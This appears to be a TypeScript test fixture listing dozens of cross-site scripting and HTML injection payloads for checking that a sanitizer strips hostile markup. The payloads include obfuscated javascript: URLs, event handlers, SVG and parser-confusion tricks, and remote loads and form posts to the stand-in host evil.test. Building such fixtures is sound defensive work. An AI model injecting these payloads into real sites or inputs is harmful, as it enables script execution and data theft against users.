// Classic hostile markup, as a server's terms text might carry it. Each tries to run script (they
// all call alert), to load something from elsewhere or to move a window; none may succeed.
// Remote addresses use the reserved name evil.test.
export const HOSTILE_FRAGMENTS: readonly (readonly [label: string, html: string])[] = [
  // Scripts and embedded documents
  ['script element', '<script>alert(1)</script>'],
  ['remote script', '<script src="https://evil.test/x.js"></script>'],
  ['script in capitals, blank before the bracket', '<SCRIPT>alert(1)</SCRIPT >'],
  ['script inside svg', '<svg><script>alert(1)</script></svg>'],
  ['frame with a script address', '<iframe src="javascript:alert(1)"></iframe>'],
  [
    'frame with its own document',
    '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>',
  ],
  [
    'object with a data document',
    '<object data="data:text/html,<script>alert(1)</script>"></object>',
  ],
  ['embed with a script address', '<embed src="javascript:alert(1)">'],
  [
    'refresh to a script address',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  ],
  ['base address', '<base href="javascript:alert(1)//"><a href="x">x</a>'],
  ['remote style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],

  // Event handlers
  ['picture error handler', '<img src=x onerror=alert(1)>'],
  ['handler after a slash', '<img/src=x/onerror=alert(1)>'],
  ['handler right after a quote', '<img src="x"onerror="alert(1)">'],
  ['svg load handler', '<svg onload=alert(1)></svg>'],
  ['focus handler with autofocus', '<input autofocus onfocus=alert(1)>'],
  ['toggle handler', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  ['media source error handler', '<video><source onerror=alert(1)></video>'],
  ['pointer handler', '<div style="width:300px;height:80px" onmouseover=alert(1)>x</div>'],
  ['press handler', '<p onclick="alert(1)">x</p>'],
  ['svg animation handler', '<svg><animate onbegin=alert(1) attributeName=x dur=1s /></svg>'],

  // Script addresses
  ['link to a script address', '<a href="javascript:alert(1)">x</a>'],
  ['mixed-case scheme', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['blanks and a control character first', '<a href=" &#14;  javascript:alert(1)">x</a>'],
  ['tab reference inside the scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['named tab and colon references', '<a href="java&Tab;script&colon;alert(1)">x</a>'],
  [
    'decimal references',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  ],
  ['padded reference without semicolon', '<a href="javascript&#0000058alert(1)">x</a>'],
  [
    'hexadecimal references without semicolons',
    '<a href="&#x6A&#x61&#x76&#x61script&#x3A;alert(1)">x</a>',
  ],
  ['vbscript', '<a href="vbscript:msgbox(1)">x</a>'],
  [
    'image map area',
    '<map name=m><area shape=rect coords=0,0,300,80 href="javascript:alert(1)"></map><img usemap=#m width=300 height=80>',
  ],
  ['form action', '<form action="javascript:alert(1)"><button>x</button></form>'],
  ['button form action', '<form><button formaction="javascript:alert(1)">x</button></form>'],
  [
    'svg link',
    '<svg width=300 height=80><a xlink:href="javascript:alert(1)"><text x=20 y=40>x</text></a></svg>',
  ],

  // SVG that rewrites or pulls in markup
  [
    'animate turning a link into script',
    '<svg width=300 height=80><a><animate attributeName=href dur=5s repeatCount=indefinite keyTimes=0;0;1 values="https://app.test/;javascript:alert(1);javascript:alert(1)" /><text x=20 y=40>x</text></a></svg>',
  ],
  [
    'set turning a link into script',
    '<svg width=300 height=80><a><set attributeName=href to="javascript:alert(1)" /><text x=20 y=40>x</text></a></svg>',
  ],
  [
    'animate aimed at another link',
    '<svg width=300 height=80><animate xlink:href=#l attributeName=href values="javascript:alert(1)" /><a id=l><text x=20 y=40>x</text></a></svg>',
  ],
  [
    'use of a data document',
    '<svg><use href="data:image/svg+xml,&lt;svg id=&quot;x&quot; xmlns=&quot;http://www.w3.org/2000/svg&quot;&gt;&lt;image href=&quot;1&quot; onerror=&quot;alert(1)&quot;/&gt;&lt;/svg&gt;#x" /></svg>',
  ],

  // data: addresses
  ['link to a data document', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  [
    'link to a base64 data document',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  ],
  [
    'data picture',
    '<img src="data:image/svg+xml,&lt;svg xmlns=&quot;http://www.w3.org/2000/svg&quot; onload=&quot;alert(1)&quot;/&gt;">',
  ],

  // Moving a window
  ['link into the top window', '<a href="https://evil.test/" target="_top">x</a>'],
  ['link into a new window', '<a href="https://evil.test/" target="_blank">x</a>'],
  ['host-relative link into the top window', '<a href="//evil.test/" target="_top">x</a>'],
  [
    'form into the top window',
    '<form action="https://evil.test/collect" target="_top"><button>x</button></form>',
  ],
  [
    'button aimed at the top window',
    '<form action="https://evil.test/collect"><button formtarget="_top">x</button></form>',
  ],

  // Requests
  ['remote picture', '<img src="https://evil.test/pixel.png">'],
  ['remote picture set', '<img srcset="https://evil.test/pixel.png 1x">'],
  ['remote background', '<p style="background:url(https://evil.test/bg.png)">x</p>'],
  ['style sheet import', '<style>@import url(https://evil.test/x.css);</style>'],
  ['link ping', '<a href="#x" ping="https://evil.test/ping">x</a>'],

  // Parser confusion
  ['comment closed early', '<!--><script>alert(1)</script>-->'],
  ['noscript wrapper', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  [
    'math and style mutation',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
  ],
  [
    'text area breakout',
    '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
  ],
];
